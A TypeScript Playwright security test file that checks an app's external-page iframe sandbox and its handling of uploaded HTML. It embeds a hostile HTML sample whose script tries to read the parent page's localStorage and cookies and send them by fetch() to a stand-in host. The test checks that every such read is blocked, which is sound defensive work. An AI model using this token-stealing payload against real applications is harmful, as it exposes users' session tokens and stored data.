// Documents that the outside page shows, in the runtime host and in browser mode: an uploaded HTML
// file is served as a download and runs nothing, and a document that a server does send as HTML runs
// apart from the app, reaching none of its storage.
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import qrcode from 'qrcode-generator';
import { newPhone, origin, screenshot, useBrowser } from './support/browser.ts';
import { quiet } from './support/quiet.ts';
import { waitWindow } from './support/host.ts';
import { MAIN_BY_LOGIN, openWindow, signIn, startPhone, type Phone } from './road.support.ts';

const browser = useBrowser();
const OUTSIDE = 'externalPage';
const SCAN = '../barcode/bardcodeScan';
/** Where a document's script reports what it could read. */
const REPORT = 'http://report.test/';

/** A document that reads the app's token wherever it can reach it and reports what it got. */
const HOSTILE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>通知</title></head><body><h2>通知</h2><script>
var got = [];
function read(name, fn) { try { got.push(name + '=' + fn()); } catch (e) { got.push(name + ':blocked'); } }
read('top', function () { return JSON.stringify(top.localStorage); });
read('parent', function () { return JSON.stringify(parent.localStorage); });
read('own', function () { return JSON.stringify(localStorage); });
read('cookie', function () { return document.cookie; });
fetch('${REPORT}' + encodeURIComponent(got.join('|')), { mode: 'no-cors' });
</script></body></html>`;

/** Uploads the hostile document as "notice.html" through the file upload; its stored path. */
async function uploadNotice(): Promise<string> {
  const form = new FormData();
  form.append('file', new Blob([HOSTILE], { type: 'text/html' }), 'notice.html');
  const answer = (await (await fetch(`${origin()}/backend/apis/FileUpload.ashx`, { method: 'POST', body: form })).json()) as { filePath: string };
  expect(answer.filePath).toMatch(/^\/upload\/files\/\S+\.html$/);
  return `/backend${answer.filePath}`;
}

let reports: string[];

/** Records what documents report; a server stands in at `served` that sends the hostile document as HTML. */
async function watch(ctx: BrowserContext, served?: string): Promise<void> {
  await ctx.route(`${REPORT}**`, (route) => {
    reports.push(decodeURIComponent(route.request().url().slice(REPORT.length)));
    return route.fulfill({ status: 204, body: '' });
  });
  if (served) await ctx.route((u) => u.href.startsWith(`${origin()}${served}`), (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE }));
}

function picture(text: string): string {
  const qr = qrcode(0, 'M');
  qr.addData(text);
  qr.make();
  return qr.createDataURL(4, 4);
}

type HostScan = { tarnHost: { test: { scanning: boolean; scanPicture(src: string): Promise<string | null> } } };

/** Scans the code of an app path that opens the outside page on `url`, and waits for its document window. */
async function scanOutside(page: Page, url: string): Promise<void> {
  await openWindow(page, MAIN_BY_LOGIN, SCAN);
  await page.waitForFunction(() => (window as unknown as HostScan).tarnHost.test.scanning);
  await page.evaluate((src) => (window as unknown as HostScan).tarnHost.test.scanPicture(src), picture(`../externalPage/externalPage?pageTitle=notice&url=${url}`));
  await waitWindow(page, OUTSIDE);
}

beforeEach(() => {
  reports = [];
});

describe('in the runtime host', () => {
  let phone: Phone;
  afterEach(async () => {
    expect(phone.errors).toEqual([]);
    await phone.close();
  });

  it('an uploaded HTML notice, opened from a scanned code, runs nothing', async () => {
    phone = await startPhone(browser());
    await watch(phone.ctx);
    await signIn(phone.page, 'zhangjg');
    const notice = await uploadNotice();
    await scanOutside(phone.page, notice);
    const frame = phone.page.locator(`iframe[data-window-id="${OUTSIDE}"]`);
    await expect.poll(() => frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms');
    await quiet(phone.page);
    expect(reports).toEqual([]);
    await screenshot(phone.page, 'security-outside-upload');
  });

  it('a document sent as HTML runs apart from the app and reads none of its storage', async () => {
    phone = await startPhone(browser());
    const served = '/backend/upload/files/20240601/served.html';
    await watch(phone.ctx, served);
    await signIn(phone.page, 'zhangjg');
    expect(await phone.page.evaluate(() => localStorage.length)).toBeGreaterThan(0);
    await scanOutside(phone.page, served);
    await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(1);
    expect(reports[0]).toBe('top:blocked|parent:blocked|own:blocked|cookie:blocked');
  });
});

describe('in browser mode', () => {
  it.each([
    ['an uploaded HTML notice runs nothing', undefined],
    ['a document sent as HTML reads none of the app\'s storage', '/backend/upload/files/20240601/served.html'],
  ])('%s', async (_what, served) => {
    const ctx = await newPhone(browser());
    const errors: string[] = [];
    try {
      reports = [];
      await watch(ctx, served);
      const page = await ctx.newPage();
      page.on('pageerror', (e) => errors.push(e.message));
      await page.goto(`${origin()}/www/html/login/login.html`);
      await page.evaluate(() => localStorage.setItem('token', JSON.stringify('tok-browser-secret')));
      const url = served ?? (await uploadNotice());
      await page.goto(`${origin()}/www/html/externalPage/externalPage.html?url=${encodeURIComponent(url)}&pageTitle=${encodeURIComponent('通知')}`);
      await page.waitForFunction(() => document.getElementById('pageTitle')?.textContent === '通知');
      expect(await page.locator('#externalBody iframe').getAttribute('sandbox')).toBe('allow-scripts allow-forms');
      if (served) {
        await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(1);
        expect(reports[0]).toBe('top:blocked|parent:blocked|own:blocked|cookie:blocked');
      } else {
        await quiet(page);
        expect(reports).toEqual([]);
      }
      expect(errors).toEqual([]);
    } finally {
      await ctx.close();
    }
  });
});
